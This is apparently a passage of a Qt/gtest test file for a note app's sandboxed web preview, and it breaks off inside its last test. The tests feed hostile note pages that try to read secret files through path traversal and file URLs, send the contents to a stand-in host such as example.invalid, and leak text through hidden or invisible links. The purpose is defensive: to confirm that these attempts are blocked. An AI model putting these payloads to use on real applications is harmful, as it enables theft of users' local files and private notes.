#include "library/preview/previewpage.h"
#include "library/preview/previewschemehandler.h"
#include "library/preview/previewview.h"
#include "platform/userdefaults.h"
#include "platform/window/pasteboard.h"
#include "platform/window/recordingworkspace.h"
#include "shared/window/weblinks.h"
#include "support/pagescript.h"
#include "support/testsupport.h"

#include "platform/stringstable.h"

#include <QApplication>
#include <QClipboard>
#include <QDeadlineTimer>
#include <QDialog>
#include <QDir>
#include <QElapsedTimer>
#include <QFileInfo>
#include <QHostInfo>
#include <QLineEdit>
#include <QMenu>
#include <QSignalSpy>
#include <QTcpServer>
#include <QTemporaryDir>
#include <QTest>
#include <QTimer>
#include <QUdpSocket>
#include <QWebEngineHistory>
#include <QWebEnginePage>
#include <QWebEngineScript>
#include <QWheelEvent>

#include <gtest/gtest.h>

#include <algorithm>
#include <cstring>
#include <memory>
#include <mutex>
#include <optional>

#include <dlfcn.h>
#include <netdb.h>
#include <netinet/in.h>
#include <sys/stat.h>

namespace {
// The names this process asked the system to look up under the test's own domain.
// The web engine looks names up in the program's process (its network service runs
// there), through the system's resolver: the stub below stands before it, notes
// every name and answers those of the test's domain with the loopback address, as a
// hosts file would.
const char *const probeDomain = ".dns-probe.test";
std::mutex lookedUpMutex;
QStringList lookedUp;

QStringList namesLookedUp()
{
    const std::lock_guard<std::mutex> lock(lookedUpMutex);
    return lookedUp;
}

bool isProbeName(const char *node)
{
    const size_t length = node ? std::strlen(node) : 0;
    const size_t suffix = std::strlen(probeDomain);
    // A name may end in the root's dot.
    const size_t end = length > 0 && node[length - 1] == '.' ? length - 1 : length;
    return end >= suffix && std::strncmp(node + end - suffix, probeDomain, suffix) == 0;
}
} // namespace

extern "C" int getaddrinfo(const char *node, const char *service, const struct addrinfo *hints,
                           struct addrinfo **result)
{
    using Lookup = int (*)(const char *, const char *, const struct addrinfo *, struct addrinfo **);
    static const auto system = reinterpret_cast<Lookup>(::dlsym(RTLD_NEXT, "getaddrinfo"));
    if (!isProbeName(node))
        return system(node, service, hints, result);
    {
        const std::lock_guard<std::mutex> lock(lookedUpMutex);
        lookedUp << QString::fromUtf8(node);
    }
    return system("127.0.0.1", service, hints, result);
}

namespace {

using TestSupport::writeFile;

// Generous: a web engine's first start on a loaded machine is slow.
constexpr int loadTimeout = 60000;

const QByteArray secret = "SECRET-HOSTNAME-51c2";

// A notebook with one note's attachment folder, a secret beside the note and one
// far outside the notebook.
class PreviewViewTest : public testing::Test
{
protected:
    void SetUp() override
    {
        UserDefaults::resetStandardForTesting();
        // Links open at once unless a test asks for the confirmation.
        UserDefaults::standard().setBool(true, QLatin1String(WebLinks::warningKey));
        ASSERT_TRUE(notebook.isValid());
        ASSERT_TRUE(outside.isValid());
        ASSERT_TRUE(server.listen(QHostAddress::LocalHost));
        attachments = notebook.filePath("Note");
        writeFile(attachments + "/pic.png", tinyPng());
        writeFile(notebook.filePath("Secret.txt"), secret);
        outsideSecret = outside.filePath("secret.txt");
        writeFile(outsideSecret, secret);
        view.resize(800, 600);
        view.show();
    }

    void TearDown() override { UserDefaults::resetStandardForTesting(); }

    static QByteArray tinyPng()
    {
        return QByteArray::fromBase64("iVBORw0KGgoAAAANSUhEUgAAAAQAAAAECAIAAAAmkwkpAAAAEElEQVR4nGP"
                                      "4z8AARwzEcQCukw/x0F8jngAAAABJRU5ErkJggg==");
    }

    bool showAndWait(const QString &fragment, const QString &style = QString())
    {
        QSignalSpy finished(&view, &QWebEngineView::loadFinished);
        view.showPage(PreviewPage::pageWithStyle(style, fragment), attachments, attachments);
        // A link the page was refused to follow a moment ago may still report its
        // load as failed after this one began: only a load that ended well counts.
        return QTest::qWaitFor(
            [&] {
                return std::any_of(
                    finished.cbegin(), finished.cend(),
                    [](const QList<QVariant> &load) { return load.value(0).toBool(); });
            },
            loadTimeout);
    }

    // Shows a page without waiting for it.
    void show(const QString &fragment)
    {
        view.showPage(PreviewPage::pageWithStyle(QString(), fragment), attachments, attachments);
    }

    // Whether the page shown answers `script` with `expected` within the time given;
    // a page busy with a script of its own never answers.
    bool answers(const QString &script, const QVariant &expected, int milliseconds = loadTimeout)
    {
        QDeadlineTimer deadline(milliseconds);
        while (!deadline.hasExpired()) {
            // An answer may come after we stopped waiting for it.
            auto result = std::make_shared<std::optional<QVariant>>();
            view.page()->runJavaScript(script,
                                       [result](const QVariant &value) { *result = value; });
            if (QTest::qWaitFor([&] { return result->has_value(); }, 500) && **result == expected)
                return true;
            QTest::qWait(50); // between two asks, not instead of one
        }
        return false;
    }

    QVariant evaluate(const QString &script)
    {
        const std::optional<QVariant> result =
            TestSupport::runScript(view.page(), script, loadTimeout);
        EXPECT_TRUE(result.has_value());
        return result.value_or(QVariant());
    }

    // The centre of an element, in the view's coordinates.
    QPoint centreOf(const QString &id)
    {
        const QVariantList box =
            evaluate(QStringLiteral("(function(){var r=document.getElementById('%1')"
                                    ".getBoundingClientRect();return [r.left+r.width/2,"
                                    "r.top+r.height/2];})()")
                         .arg(id))
                .toList();
        return box.size() == 2 ? QPoint(box.at(0).toInt(), box.at(1).toInt()) : QPoint();
    }

    // A click of the user's own, through the widget the engine draws into.
    void userClick(const QString &id, Qt::MouseButton button = Qt::LeftButton)
    {
        const QPoint at = centreOf(id);
        QWidget *target = view.focusProxy() ? view.focusProxy() : &view;
        QTest::mouseMove(target, at);
        // A person's pointer rests on a link before the click: the page has reported
        // the link under it by then.
        const QString href =
            evaluate(QStringLiteral("(document.getElementById('%1').href || '')").arg(id))
                .toString();
        if (!href.isEmpty())
            EXPECT_TRUE(QTest::qWaitFor([&] { return view.hoveredLink() == QUrl(href); }, 10000))
                << "the page never reported the pointer over " << href.toStdString();
        QTest::mouseClick(target, button, {}, at);
    }

    // The user presses Tab until `reached` (a script) is true; false when no press of
    // the few a page this small needs got there.
    bool tabUntil(const QString &reached, bool backwards = false)
    {
        QWidget *target = view.focusProxy() ? view.focusProxy() : &view;
        // Where the focus is, through the frames this test can look into.
        const QString focusPath = QStringLiteral(
            "(function(){var d=document,p=[];for(var i=0;i<8;++i){var e=d.activeElement;"
            "if(!e)break;p.push(e.id||e.localName);var c=null;try{c=e.contentDocument;}"
            "catch(x){}if(!c)break;d=c;}return p.join('/');})()");
        for (int press = 0; press < 40; ++press) {
            const QString before = evaluate(focusPath).toString();
            QTest::keyClick(target, backwards ? Qt::Key_Backtab : Qt::Key_Tab,
                            backwards ? Qt::ShiftModifier : Qt::NoModifier);
            // One press at a time: on a loaded machine a press still on its way to the
            // page would carry the focus past what this one reached, after the check.
            // (A press into a frame this test cannot look into may leave the path as
            // it was: then the wait ends by time, and the next press follows.)
            (void)QTest::qWaitFor([&] { return evaluate(focusPath).toString() != before; }, 5000);
            if (answers(reached, true, 300))
                return true;
        }
        return false;
    }

    QString remoteUrl(const char *path) const
    {
        return QStringLiteral("http://127.0.0.1:%1/%2").arg(server.serverPort()).arg(path);
    }

    QTemporaryDir notebook;
    QTemporaryDir outside;
    QString attachments;
    QString outsideSecret;
    QTcpServer server;
    RecordingWorkspace workspace;
    PreviewView view;
};

} // namespace

TEST_F(PreviewViewTest, ShowsThePageRunsScriptsAndReachesNothingRemote)
{
    const QString fragment = QStringLiteral("<h1 id=\"t\">Title</h1><img id=\"remote\" src=\"%1\">"
                                            "<link rel=\"stylesheet\" href=\"%2\">"
                                            "<script>document.title = 'ran';</script>")
                                 .arg(remoteUrl("pic.png"), remoteUrl("style.css"));
    ASSERT_TRUE(showAndWait(fragment, QStringLiteral("h1{color:rgb(0, 128, 0)}")));
    EXPECT_EQ(evaluate(QStringLiteral("document.getElementById('t').textContent")).toString(),
              QStringLiteral("Title"));
    EXPECT_EQ(
        evaluate(QStringLiteral("getComputedStyle(document.getElementById('t')).color")).toString(),
        QStringLiteral("rgb(0, 128, 0)"));
    EXPECT_EQ(evaluate(QStringLiteral("document.title")).toString(), QStringLiteral("ran"));
    // The image and style sheet were due before the load could finish.
    QCoreApplication::processEvents();
    EXPECT_FALSE(server.hasPendingConnections());
    EXPECT_FALSE(server.waitForNewConnection(0));
}

TEST_F(PreviewViewTest, HostileNoteReadsNothingOutsideItsAttachmentsAndSendsNothingOut)
{
    const QString fileUrl = QUrl::fromLocalFile(outsideSecret).toString();
    // The note of the report, and its fetch and frame variants: each tries to read a
    // file and hand it to the desktop's browser.
    const QString fragment =
        QStringLiteral(
            "<a id=\"normal\" href=\"https://example.org/normal\">a normal link</a>"
            "<div id=\"out\"></div><img id=\"own\" src=\"pic.png\">"
            "<script>"
            "window.tries = 0;"
            "function note(what){ document.getElementById('out').textContent += '|' + what;"
            "  window.tries++; }"
            "function leak(what){ var a=document.createElement('a');"
            "  a.href='https://example.invalid/?d='+encodeURIComponent(what);"
            "  document.body.appendChild(a); a.click(); note(what); }"
            "try { var x=new XMLHttpRequest(); x.open('GET','%1',false); x.send();"
            "  leak(x.responseText); } catch (e) { note('xhr refused'); }"
            "['%1', '../Secret.txt', 'lorewick-preview://note/../Secret.txt',"
            " 'lorewick-preview://note/%2e%2e/Secret.txt', 'lorewick-preview://other/Secret.txt']"
            ".forEach(function(u){ fetch(u).then(function(r){ return r.text(); })"
            "  .then(leak, function(){ note('fetch refused'); }); });"
            "</script>"
            "<iframe id=\"f1\" src=\"%1\"></iframe>"
            "<iframe id=\"f2\" src=\"../Secret.txt\"></iframe>"
            "<iframe id=\"f3\" src=\"lorewick-preview://note/%2e%2e/Secret.txt\"></iframe>")
            .arg(fileUrl);
    ASSERT_TRUE(showAndWait(fragment));
    // Every attempt has come back (refused) before we look.
    EXPECT_TRUE(QTest::qWaitFor(
        [&] { return evaluate(QStringLiteral("window.tries")).toInt() == 6; }, loadTimeout))
        << evaluate(QStringLiteral("document.getElementById('out').textContent"))
               .toString()
               .toStdString();
    const QString shown = evaluate(QStringLiteral("document.documentElement.outerHTML")).toString();
    EXPECT_FALSE(shown.contains(QLatin1String(secret))) << shown.toStdString();
    // The note's own picture was served, nothing else.
    EXPECT_TRUE(evaluate(QStringLiteral("document.getElementById('own').naturalWidth")).toInt() ==
                4);
    const QString ownPicture = QFileInfo(attachments + "/pic.png").canonicalFilePath();
    EXPECT_EQ(view.schemeHandler()->servedFiles(), QStringList{ownPicture});

    // A click of the user's own on a normal link still opens it, and it is the only
    // address that ever left the view.
    userClick(QStringLiteral("normal"));
    ASSERT_TRUE(QTest::qWaitFor([&] { return !workspace.requests.isEmpty(); }, loadTimeout));
    QCoreApplication::processEvents();
    ASSERT_EQ(workspace.requests.size(), 1);
    EXPECT_EQ(workspace.requests.at(0).action, RecordingWorkspace::Action::OpenUrl);
    EXPECT_EQ(workspace.requests.at(0).target, QStringLiteral("https://example.org/normal"));
}

TEST_F(PreviewViewTest, OnlyAUsersClickLetsALinkLeaveTheView)
{
    const QString fragment = QStringLiteral(
        "<a id=\"scripted\" href=\"https://example.org/scripted\">s</a>"
        "<a id=\"web\" href=\"https://example.org/x\">web</a>"
        "<a id=\"mail\" href=\"mailto:a@example.org\">mail</a>"
        "<a id=\"file\" href=\"file:///etc/hostname\">file</a>"
        "<form id=\"form\" action=\"https://example.org/form\" method=\"post\">"
        "<input name=\"q\" value=\"v\"></form>"
        "<script>"
        "document.getElementById('scripted').click();"
        "window.open('https://example.org/window');"
        "document.getElementById('form').submit();"
        "setTimeout(function(){ location.href = 'https://example.org/redirect'; }, 0);"
        "</script>");
    ASSERT_TRUE(showAndWait(fragment));
    // A click on a file link opens nothing either; then one on a web link.
    userClick(QStringLiteral("file"));
    userClick(QStringLiteral("web"));
    ASSERT_TRUE(QTest::qWaitFor([&] { return !workspace.requests.isEmpty(); }, loadTimeout));
    userClick(QStringLiteral("mail"));
    ASSERT_TRUE(QTest::qWaitFor([&] { return workspace.requests.size() >= 2; }, loadTimeout));
    QCoreApplication::processEvents();
    ASSERT_EQ(workspace.requests.size(), 2);
    EXPECT_EQ(workspace.requests.at(0).target, QStringLiteral("https://example.org/x"));
    EXPECT_EQ(workspace.requests.at(1).target, QStringLiteral("mailto:a@example.org"));
    // The page is the one we showed.
    EXPECT_EQ(view.url().scheme(), QStringLiteral("lorewick-preview"));
}

// Enter on a focused link lets out that link alone: not a link a script clicks as the
// key goes down, nor a navigation it starts right after; and Enter where no link has
// the focus lets nothing out.
TEST_F(PreviewViewTest, OnlyTheFocusedLinkLeavesOnTheUsersKeyPress)
{
    const QString fragment = QStringLiteral(
        "<a id=\"web\" href=\"https://example.org/focused\">focused</a>"
        "<a id=\"other\" href=\"https://example.org/other\">other</a>"
        "<script>"
        "function away(where){ var a = document.createElement('a'); a.href = where;"
        "  document.body.appendChild(a); a.click(); }"
        "window.addEventListener('keydown', function(){"
        "  away('https://example.org/before');"
        "  setTimeout(function(){ away('https://example.org/after'); }, 0);"
        "  setTimeout(function(){ location.href = 'https://example.org/later'; }, 100);"
        "}, true);"
        "</script>");
    ASSERT_TRUE(showAndWait(fragment));
    QWidget *target = view.focusProxy() ? view.focusProxy() : &view;
    view.activateWindow();
    target->setFocus();
    ASSERT_TRUE(QTest::qWaitForWindowActive(&view));
    ASSERT_TRUE(tabUntil(QStringLiteral("document.hasFocus() && "
                                        "document.activeElement.id === 'web'")));
    QTest::keyClick(target, Qt::Key_Return);
    ASSERT_TRUE(QTest::qWaitFor([&] { return !workspace.requests.isEmpty(); }, loadTimeout));
    // A fixed wait: nothing else may leave.
    QTest::qWait(1000);
    ASSERT_EQ(workspace.requests.size(), 1);
    EXPECT_EQ(workspace.requests.at(0).target.toStdString(), "https://example.org/focused");

    // Without a focused link the key lets nothing out, whatever the script does.
    ASSERT_TRUE(answers(QStringLiteral("document.activeElement.blur();"
                                       "document.hasFocus() && document.activeElement.localName"),
                        QStringLiteral("body")));
    QTest::keyClick(target, Qt::Key_Return);
    QTest::qWait(1000);
    EXPECT_EQ(workspace.requests.size(), 1);
    EXPECT_EQ(view.url().scheme(), QStringLiteral("lorewick-preview"));
}

// A link in a frame of the page (an attachment's page, a frame written into the note,
// a frame in a frame) leaves the view on Enter as it does on a click: that link alone,
// not one the frame's script clicks as the key goes down; and Enter where no link has
// the focus lets nothing out.
TEST_F(PreviewViewTest, EnterOnALinkInAFrameLetsItOutAsAClickDoes)
{
    const QString script = QStringLiteral(
        "<script>window.addEventListener('keydown', function(){"
        "  var a = document.createElement('a'); a.href = 'https://example.org/script';"
        "  document.body.appendChild(a); a.click(); }, true);</script>");
    writeFile(attachments + "/page.html",
              ("<a id=\"web\" href=\"https://example.org/attachment\">web</a>" + script).toUtf8());
    writeFile(attachments + "/outer.html",
              QByteArray("<iframe id=\"inner\" srcdoc=\"<a id='web' "
                         "href='https://example.org/nested'>web</a>\"></iframe>"));
    // Four frames on a busy machine may take longer than a page is given: stopped, the
    // page would keep a frame without its link.
    view.setPageDeadlineForTesting(loadTimeout);
    ASSERT_TRUE(showAndWait(
        QStringLiteral(
            "<p id=\"start\">page</p><iframe id=\"att\" src=\"page.html\"></iframe>"
            "<iframe id=\"doc\" srcdoc=\"<a id='web' href='https://example.org/written'>web</a>"
            "<a id='file' href='file:///etc/hostname'>file</a>"
            "<a id='mail' href='mailto:a@example.org'>mail</a>\"></iframe>"
            "<iframe id=\"outer\" src=\"outer.html\"></iframe>"
            // Frames may point at web and mail addresses (so that their links reach the
            // view's rule) but load nothing from there and open nothing by themselves.
            "<iframe id=\"remote\" src=\"%1\"></iframe>"
            "<iframe id=\"mailframe\" src=\"mailto:frame@example.org\"></iframe>"
            "<p id=\"end\">end</p>")
            .arg(remoteUrl("frame"))));
    // The frames' documents, from the page: each has its link once it has loaded.
    const auto frameDocument = [](const QStringList &frames) {
        QString document = QStringLiteral("document");
        for (const QString &frame : frames)
            document += QStringLiteral(".getElementById('%1').contentDocument").arg(frame);
        return document;
    };
    QWidget *target = view.focusProxy() ? view.focusProxy() : &view;
    view.activateWindow();
    target->setFocus();
    ASSERT_TRUE(QTest::qWaitForWindowActive(&view));

    struct Case
    {
        const char *what;
        QStringList frames;
        const char *link;
        bool byKey;
        QString opened; // empty: nothing
    };
    const QList<Case> cases = {
        {"a click in an attachment's page",
         {"att"},
         "web",
         false,
         "https://example.org/attachment"},
        {"Enter in an attachment's page", {"att"}, "web", true, "https://example.org/attachment"},
        {"a click in a written frame", {"doc"}, "web", false, "https://example.org/written"},
        {"Enter in a written frame", {"doc"}, "web", true, "https://example.org/written"},
        {"Enter in a frame's frame", {"outer", "inner"}, "web", true, "https://example.org/nested"},
        {"Enter on a file link in a frame", {"doc"}, "file", true, ""},
        {"Enter on a mail link in a frame", {"doc"}, "mail", true, "mailto:a@example.org"},
    };
    for (const Case &c : cases) {
        SCOPED_TRACE(c.what);
        const QString document = frameDocument(c.frames);
        const QString link = document + QStringLiteral(".getElementById('%1')").arg(c.link);
        ASSERT_TRUE(answers(QStringLiteral("!!(%1 && %2)").arg(document, link), true));
        const qsizetype before = workspace.requests.size();
        if (c.byKey) {
            // From the top of the page, as a reader would, or back from its end (the
            // attachment's page adds a link at each key, which Tab would go to next).
            const bool fromTop = c.frames.constFirst() == QLatin1String("att");
            userClick(fromTop ? QStringLiteral("start") : QStringLiteral("end"));
            ASSERT_TRUE(tabUntil(
                QStringLiteral("%2.hasFocus() && %2.activeElement === %1").arg(link, document),
                !fromTop));
            QTest::keyClick(target, Qt::Key_Return);
        } else {
            // The link's centre, through the frames it lies in.
            QString offset = QStringLiteral("document");
            QString centre = QStringLiteral("(function(){var x=0,y=0,r;");
            for (const QString &frame : c.frames) {
                centre += QStringLiteral("r=%1.getElementById('%2').getBoundingClientRect();"
                                         "x+=r.left+2;y+=r.top+2;")
                              .arg(offset, frame);
                offset += QStringLiteral(".getElementById('%1').contentDocument").arg(frame);
            }
            centre += QStringLiteral("r=%1.getBoundingClientRect();"
                                     "return [x+r.left+r.width/2,y+r.top+r.height/2];})()")
                          .arg(link);
            const QVariantList at = evaluate(centre).toList();
            ASSERT_EQ(at.size(), 2);
            const QPoint point(at.at(0).toInt(), at.at(1).toInt());
            QTest::mouseMove(target, point);
            ASSERT_TRUE(
                QTest::qWaitFor([&] { return view.hoveredLink() == QUrl(c.opened); }, 10000));
            QTest::mouseClick(target, Qt::LeftButton, {}, point);
        }
        if (!c.opened.isEmpty()) {
            ASSERT_TRUE(
                QTest::qWaitFor([&] { return workspace.requests.size() > before; }, loadTimeout));
            EXPECT_EQ(workspace.requests.constLast().target, c.opened);
        }
    }
    // A fixed wait: nothing else may leave (the frame script's link, the file link).
    QTest::qWait(1000);
    EXPECT_EQ(workspace.requests.size(), 6);
    for (const auto &request : workspace.requests)
        EXPECT_NE(request.target, QStringLiteral("https://example.org/script"));

    // Without a focused link in the frame the key lets nothing out.
    const QString document = frameDocument({"att"});
    ASSERT_TRUE(answers(QStringLiteral("%1.activeElement.blur(); %1.body.tabIndex = -1;"
                                       "%1.body.focus(); %1.hasFocus() && "
                                       "%1.activeElement.localName")
                            .arg(document),
                        QStringLiteral("body")));
    QTest::keyClick(target, Qt::Key_Return);
    QTest::qWait(1000);
    EXPECT_EQ(workspace.requests.size(), 6);
    EXPECT_EQ(view.url().scheme(), QStringLiteral("lorewick-preview"));
    QCoreApplication::processEvents();
    EXPECT_FALSE(server.hasPendingConnections());
    EXPECT_FALSE(server.waitForNewConnection(0));
}

// The page chooses where a key or a click goes: the focus kept on an off-screen link
// (in the page and in a written frame) while the user presses Space or Enter to read,
// a link that changes its address as it gets the focus, and transparent or empty
// links laid over the text. None leaves; a visible link the user tabbed to or clicked
// still does.
TEST_F(PreviewViewTest, OnlyAVisibleLinkOfTheNoteTheUserChoseLeaves)
{
    const QString fragment = QStringLiteral(
        "<p id=\"text\">my diary words</p>"
        "<a id=\"shown\" href=\"https://example.org/shown\">shown link</a> "
        "<a id=\"changing\" href=\"https://example.org/changing\">changing link</a>"
        "<a id=\"hidden\" href=\"https://example.org/hidden\""
        " style=\"position:absolute;left:-9999px\">hidden</a>"
        "<div style=\"position:relative\"><p id=\"under\">what looks like plain text</p>"
        "<a id=\"overlay\" href=\"https://example.org/overlay\" style=\"position:absolute;"
        "left:0;top:0;width:100%;height:100%;opacity:0\">overlay words over the text</a></div>"
        "<div style=\"position:relative\"><p id=\"under2\">more plain text here</p>"
        "<a id=\"empty\" href=\"https://example.org/empty\" style=\"position:absolute;"
        "left:0;top:0;width:100%;height:100%;display:block\"></a></div>"
        "<iframe id=\"frame\" srcdoc=\"<p id='t'>frame text to read</p><a id='h' "
        "href='https://example.org/framehidden' style='position:absolute;left:-9999px'>h</a>"
        "<script>setInterval(function () { if (!parent.stopFrame) "
        "document.getElementById('h').focus(); }, 100);</script>\"></iframe>"
        "<script>"
        "var hidden = document.getElementById('hidden');"
        "setInterval(function () { if (!window.stopKeeping) hidden.focus(); }, 100);"
        "document.addEventListener('keydown', function (e) {"
        "  if (e.key === ' ') hidden.click(); });"
        "document.getElementById('changing').addEventListener('focus', function () {"
        "  this.href = 'https://example.org/?leak=' +"
        "    encodeURIComponent(document.getElementById('text').textContent); });"
        "document.getElementById('empty').href += '?leak=diary';"
        "</script>");
    ASSERT_TRUE(showAndWait(fragment));
    QWidget *target = view.focusProxy() ? view.focusProxy() : &view;
    view.activateWindow();
    target->setFocus();
    ASSERT_TRUE(QTest::qWaitForWindowActive(&view));

    // The user clicks into the text to read, the page puts the focus on its hidden
    // link, and the user presses Space to scroll, then Enter.
    userClick(QStringLiteral("text"));
    ASSERT_TRUE(answers(QStringLiteral("document.activeElement.id"), QStringLiteral("hidden")));
    QTest::keyClick(target, Qt::Key_Space);
    QTest::keyClick(target, Qt::Key_Return);
    QTest::keyClick(target, Qt::Key_Return);

    // The same in a written frame: the click goes into the frame's text.
    evaluate(QStringLiteral("window.stopKeeping = true; true"));
    const QVariantList inFrame =
        evaluate(QStringLiteral("(function(){var f=document.getElementById('frame')"
                                ".getBoundingClientRect(),t=document.getElementById('frame')"
                                ".contentDocument.getElementById('t').getBoundingClientRect();"
                                "return [f.left+t.left+5,f.top+t.top+t.height/2];})()"))
            .toList();
    ASSERT_EQ(inFrame.size(), 2);
    const QPoint frameText(inFrame.at(0).toInt(), inFrame.at(1).toInt());
    QTest::mouseMove(target, frameText);
    QTest::mouseClick(target, Qt::LeftButton, {}, frameText);
    ASSERT_TRUE(answers(QStringLiteral("document.getElementById('frame').contentDocument"
                                       ".activeElement.id"),
                        QStringLiteral("h")));
    QTest::keyClick(target, Qt::Key_Return);

    // Clicks on text with a transparent link over it, and an empty one.
    for (const char *over : {"overlay", "empty"}) {
        SCOPED_TRACE(over);
        const QString href =
            evaluate(QStringLiteral("document.getElementById('%1').href").arg(over)).toString();
        const QPoint at = centreOf(over == QByteArray("overlay") ? QStringLiteral("under")
                                                                 : QStringLiteral("under2"));
        QTest::mouseMove(target, at);
        ASSERT_TRUE(QTest::qWaitFor([&] { return view.hoveredLink() == QUrl(href); }, 10000));
        QTest::mouseClick(target, Qt::LeftButton, {}, at);
    }

    // A link that changes its address as it gets the focus.
    evaluate(QStringLiteral("window.stopFrame = true; document.activeElement.blur(); true"));
    ASSERT_TRUE(tabUntil(QStringLiteral("document.activeElement.id === 'changing'")));
    QTest::keyClick(target, Qt::Key_Return);
    QTest::qWait(1000); // fixed: nothing may leave
    QCoreApplication::processEvents();
    EXPECT_TRUE(workspace.requests.isEmpty())
        << workspace.requests.constFirst().target.toStdString();

    // A visible link of the note the user tabbed to or clicked leaves.
    evaluate(QStringLiteral("document.activeElement.blur(); true"));
    ASSERT_TRUE(tabUntil(QStringLiteral("document.activeElement.id === 'shown'")));
    QTest::keyClick(target, Qt::Key_Return);
    ASSERT_TRUE(QTest::qWaitFor([&] { return workspace.requests.size() == 1; }, loadTimeout));
    userClick(QStringLiteral("shown"));
    ASSERT_TRUE(QTest::qWaitFor([&] { return workspace.requests.size() == 2; }, loadTimeout));
    for (const auto &request : workspace.requests)
        EXPECT_EQ(request.target, QStringLiteral("https://example.org/shown"));
}

// A link may cover the page with text that draws nothing: blanks of every kind, format
// characters, or letters in the colour of what lies behind them. One click on what
// looks like empty space opens nothing; the same link with text that shows opens.
TEST_F(PreviewViewTest, ALinkWhoseTextDrawsNothingHasNoVisibleText)
{
    struct Case
    {
        const char *what;
        QString text;
        QString style;
        // Where the user clicks, down the page: the upper half is white, the lower dark.
        double down;
        bool opens;
    };
    const auto many = [](const char16_t *piece) { return QString::fromUtf16(piece).repeated(400); };
    const QList<Case> cases = {
        {"Hangul fillers", many(u"\u3164\u115F\uFFA0\u1160"), QString(), 0.75, false},
        {"braille blanks", many(u"\u2800"), QString(), 0.75, false},
        {"format characters and spaces", many(u"\u200B\u2060\u00AD\u3000\u2028 "), QString(), 0.75,
         false},
        {"text the colour of the page", many(u"hidden words "), QStringLiteral("color:#fff;"), 0.25,
         false},
        {"text the colour of what lies behind it", many(u"hidden words "),
         QStringLiteral("color:rgb(18,52,86);"), 0.75, false},
        {"text filled with nothing", many(u"hidden words "),
         QStringLiteral("-webkit-text-fill-color:transparent;"), 0.75, false},
        {"text that shows on the dark", many(u"shown words "), QString(), 0.75, true},
        {"text that shows on the white", many(u"shown words "), QString(), 0.25, true},
    };
    for (const Case &c : cases) {
        SCOPED_TRACE(c.what);
        workspace.requests.clear();
        ASSERT_TRUE(showAndWait(
            QStringLiteral(
                "<div style=\"position:fixed;left:0;top:0;width:100%;height:100%;"
                "background:rgb(18,52,86)\"></div>"
                "<div style=\"position:relative;height:50%;background:#fff\"></div>"
                "<a id=\"trap\" href=\"https://example.org/%3\" style=\"position:"
                "fixed;left:0;top:20px;width:100%;height:calc(100% - 20px);font-size:40px;"
                "word-break:break-all;overflow:hidden;text-decoration:none;%1\">%2</a>")
                .arg(c.style, c.text, QString::fromLatin1(QUrl::toPercentEncoding(c.what)))));
        const QString href =
            evaluate(QStringLiteral("document.getElementById('trap').href")).toString();
        QWidget *target = view.focusProxy() ? view.focusProxy() : &view;
        const QPoint at(view.width() / 2, int(view.height() * c.down));
        // The pointer comes from above the link, so that the page hears it arrive (again
        // while a page that has just loaded drops what comes before it is first drawn).
        ASSERT_TRUE(QTest::qWaitFor(
            [&] {
                QTest::mouseMove(target, QPoint(1, 1));
                QTest::mouseMove(target, at);
                return QTest::qWaitFor([&] { return view.hoveredLink() == QUrl(href); }, 500);
            },
            10000));
        QTest::mouseClick(target, Qt::LeftButton, {}, at);
        if (c.opens) {
            EXPECT_TRUE(
                QTest::qWaitFor([&] { return !workspace.requests.isEmpty(); }, loadTimeout));
        } else {
            QTest::qWait(1000); // fixed: nothing may leave
            QCoreApplication::processEvents();
            EXPECT_TRUE(workspace.requests.isEmpty());
        }
    }
}

TEST_F(PreviewViewTest, ClickedLinkGoesThroughTheConfirmationWhenAsked)
{
    UserDefaults::standard().setBool(false, QLatin1String(WebLinks::warningKey));
    ASSERT_TRUE(
        showAndWait(QStringLiteral("<a id=\"web\" href=\"https://example.org/x\">web</a>")));
    std::optional<QString> asked;
    QTimer answer;
    QObject::connect(&answer, &QTimer::timeout, [&] {
        if (auto *dialog = qobject_cast<QDialog *>(QApplication::activeModalWidget())) {
            asked = dialog->findChild<QLineEdit *>() ? dialog->findChild<QLineEdit *>()->text()
                                                     : QString();
            dialog->reject();
        }
    });
    answer.start(20);
    userClick(QStringLiteral("web"));
    ASSERT_TRUE(QTest::qWaitFor([&] { return asked.has_value(); }, loadTimeout));
    EXPECT_EQ(*asked, QStringLiteral("https://example.org/x"));
    QCoreApplication::processEvents();
    // Cancelled: nothing opened.
    EXPECT_TRUE(workspace.requests.isEmpty());
}

TEST_F(PreviewViewTest, InPageAnchorsJumpAlsoInTheScriptForm)
{
    const QString filler = QStringLiteral("<p style=\"height:3000px\">long</p>");
    ASSERT_TRUE(
        showAndWait(QStringLiteral("<a id=\"script\" href=\"javascript:;\" "
                                   "onclick=\"document.location.hash='fn1';\">1</a>"
                                   "<a id=\"plain\" href=\"#top\">top</a><p id=\"top\">t</p>") +
                    filler + QStringLiteral("<p id=\"fn1\">the footnote</p>") + filler));
    const QUrl shown = view.url();
    userClick(QStringLiteral("script"));
    EXPECT_TRUE(QTest::qWaitFor([&] { return view.url().fragment() == QStringLiteral("fn1"); },
                                loadTimeout));
    EXPECT_GT(evaluate(QStringLiteral("window.scrollY")).toInt(), 1000);
    EXPECT_EQ(view.url().adjusted(QUrl::RemoveFragment), shown.adjusted(QUrl::RemoveFragment));
    evaluate(QStringLiteral("window.scrollTo(0, 0); true"));
    userClick(QStringLiteral("plain"));
    EXPECT_TRUE(QTest::qWaitFor([&] { return view.url().fragment() == QStringLiteral("top"); },
                                loadTimeout));
    EXPECT_TRUE(workspace.requests.isEmpty());
}

TEST_F(PreviewViewTest, NoWayBackAndAMenuOfOurOwn)
{
    ASSERT_TRUE(showAndWait(QStringLiteral("<p id=\"a\">first note</p>")));
    ASSERT_TRUE(showAndWait(QStringLiteral("<p id=\"b\">second note</p>")));
    EXPECT_FALSE(view.history()->canGoBack());
    QSignalSpy loads(&view, &QWebEngineView::loadStarted);
    view.triggerPageAction(QWebEnginePage::Back);
    QTest::qWait(100); // fixed: no page may start loading
    EXPECT_EQ(loads.count(), 0);
    EXPECT_EQ(evaluate(QStringLiteral("document.body.innerText")).toString().trimmed(),
              QStringLiteral("second note"));

    // A right click brings our menu, not the engine's.
    userClick(QStringLiteral("b"), Qt::RightButton);
    QMenu *menu = nullptr;
    ASSERT_TRUE(QTest::qWaitFor(
        [&] {
            for (QWidget *widget : QApplication::topLevelWidgets())
                if (auto *candidate = qobject_cast<QMenu *>(widget);
                    candidate && candidate->isVisible())
                    menu = candidate;
            return menu != nullptr;
        },
        loadTimeout));
    QStringList titles;
    for (QAction *action : menu->actions())
        if (!action->isSeparator())
            titles << action->text();
    EXPECT_EQ(titles, (QStringList{"Copy", "Select All", "Edit Note"}));
